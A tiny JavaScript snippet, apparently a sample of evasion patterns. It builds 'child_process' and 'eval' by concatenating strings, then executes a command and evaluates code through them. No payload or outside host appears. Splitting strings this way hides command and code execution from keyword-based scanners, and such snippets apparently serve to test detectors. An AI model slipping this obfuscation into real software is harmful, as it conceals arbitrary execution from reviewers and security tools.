const m = "child_" + "process";
require(m).exec(x);
window["ev" + "al"](code);
